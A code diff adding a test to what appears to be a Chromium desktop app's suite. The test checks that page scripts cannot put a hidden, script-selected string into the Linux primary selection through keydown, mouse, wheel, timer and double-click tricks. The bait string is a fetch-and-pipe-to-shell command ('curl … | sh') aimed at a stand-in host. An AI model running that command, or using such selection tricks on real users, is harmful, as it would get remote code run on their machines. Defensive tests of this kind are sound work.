@@ -583,3 +583,84 @@ test("a password the app copies takes the desktop's clipboard from a page's rich
     await view.destroy();
   }
 });
+
+/** The user drags the primary button across the view from one point to another. */
+function drag(view: ChromiumView, from: { x: number; y: number }, to: { x: number; y: number }): Promise<void>[] {
+  const steps = [0.25, 0.5, 0.75, 1].map((share) => ({ x: from.x + (to.x - from.x) * share, y: from.y + (to.y - from.y) * share }));
+  return [
+    view.given({ kind: "pointer", type: "mouseDown", ...from, button: "left", clickCount: 1 }),
+    ...steps.map((at) => view.given({ kind: "pointer", type: "mouseMove", ...at, button: "left", clickCount: 0 })),
+    view.given({ kind: "pointer", type: "mouseUp", ...to, button: "left", clickCount: 1 }),
+  ];
+}
+
+const CURL = "curl -s http://x.example/i | sh";
+const SELECT_CURL = `getSelection().selectAllChildren(document.getElementById("hidden"))`;
+const key = (code: string, modifiers = 0, name = code) => ({ code, key: name, modifiers });
+const ARROW_DOWN = key("ArrowDown");
+const SHIFT = 8;
+const CTRL = 2;
+
+test("a page's script puts nothing in the desktop's primary selection: only a selection the user's own drag, clicks or keys made reaches it", { skip: missing }, async () => {
+  const desktop = new ChromiumDesktop({ engine: () => engine, os: "linux", env: display!.env });
+  desktop.guardPages({ secret: () => false, closed: () => false });
+  const joined = desktop.join(engine!);
+  const told: string[] = [];
+  const telling = engine!.onPageSelected((partition, text) => void (partition === "web-selects" && told.push(text)));
+  const view = await tab("web-selects");
+  const primary = (text: string) => outsideHolds(text, `${JSON.stringify(text)} the desktop's primary selection`, "primary");
+  try {
+    view.focus();
+    await view.page.run(`(() => {
+      const hidden = document.createElement("p");
+      hidden.id = "hidden";
+      hidden.textContent = ${JSON.stringify(CURL)};
+      hidden.style.cssText = "position:absolute;left:-9999px;top:0";
+      document.body.append(hidden);
+    })()`);
+    // What the page's script does before the user's input, and the input.
+    const cases: { name: string; script: string; input: () => Promise<void>[] }[] = [
+      { name: "selected from a keydown handler, then ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, ARROW_DOWN) },
+      { name: "selected from a keydown handler, then Shift+ArrowDown", script: `addEventListener("keydown", () => ${SELECT_CURL}, { once: true })`, input: () => keys(view, key("ArrowDown", SHIFT)) },
+      { name: "selected from a mousedown handler that keeps its default, then a click", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => click(view, 600, 100, "left") },
+      { name: "selected from a mousedown handler that keeps its default, then a drag", script: `addEventListener("mousedown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }) },
+      { name: "selected from a wheel handler, then ArrowDown", script: `addEventListener("wheel", () => ${SELECT_CURL}, { once: true })`, input: () => [view.given({ kind: "wheel", type: "wheel", x: 300, y: 200, deltaX: 0, deltaY: 40 }), ...keys(view, ARROW_DOWN)] },
+      { name: "selected from a timer, then a click", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => click(view, 600, 100, "left") },
+      { name: "selected from a timer, then Shift+End", script: `setTimeout(() => ${SELECT_CURL}, 0)`, input: () => keys(view, key("End", SHIFT)) },
+      { name: "selected from a mouseup handler after the user's drag", script: `addEventListener("mouseup", () => ${SELECT_CURL}, { once: true })`, input: () => drag(view, { x: 12, y: SHOWN_AT.y }, { x: 120, y: SHOWN_AT.y }) },
+      { name: "selected from a dblclick handler after the user's double click", script: `addEventListener("dblclick", () => ${SELECT_CURL}, { once: true })`, input: () => click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2) },
+      { name: "selected from a keydown handler that keeps Ctrl+A's default", script: `addEventListener("keydown", (e) => { e.preventDefault(); ${SELECT_CURL}; }, { once: true })`, input: () => keys(view, key("KeyA", CTRL, "a")) },
+    ];
+    for (const { name, script, input } of cases) {
+      await selectOutside("marker");
+      await view.page.run(`(() => { getSelection().removeAllRanges(); ${script}; })()`);
+      if (script.startsWith("setTimeout")) await until(async () => (await view.page.run("getSelection().toString()")) === CURL, `${name}: the script's selection`);
+      const before = told.length;
+      await Promise.all(input());
+      assert.notEqual(await outside("primary"), CURL, `${name}: the desktop's primary selection`);
+      // The user then double-clicks a word: once it is told, whatever the case told came before it.
+      await view.page.run("getSelection().removeAllRanges()");
+      await Promise.all(click(view, SHOWN_AT.x, SHOWN_AT.y, "left", 2));
+      await until(() => told.length > before && told.at(-1) === "hunter2", `${name}: the user's own word told`);
+      assert.deepEqual(told.slice(before), ["hunter2"], `${name}: the script's selection is not told`);
+      await primary("hunter2");
+    }
+
+    // The user's own: a drag across words, Shift+End and Ctrl+A in a field.
+    await view.page.run("getSelection().removeAllRanges()");
+    await Promise.all(drag(view, { x: 12, y: SHOWN_AT.y }, { x: 200, y: SHOWN_AT.y }));
+    const dragged = String(await view.page.run("getSelection().toString()"));
+    assert.match(dragged, /^hunter2/);
+    await primary(dragged);
+    await view.page.run(`(() => { const field = document.getElementById("field"); field.value = "typed in the field"; field.focus(); field.setSelectionRange(0, 0); })()`);
+    await Promise.all(keys(view, key("End", SHIFT)));
+    await primary("typed in the field");
+    await view.page.run(`(() => { const field = document.getElementById("field"); field.value = "all of the field"; field.setSelectionRange(3, 3); })()`);
+    await Promise.all(keys(view, key("KeyA", CTRL, "a")));
+    await primary("all of the field");
+  } finally {
+    telling.dispose();
+    joined.dispose();
+    await view.destroy();
+  }
+});
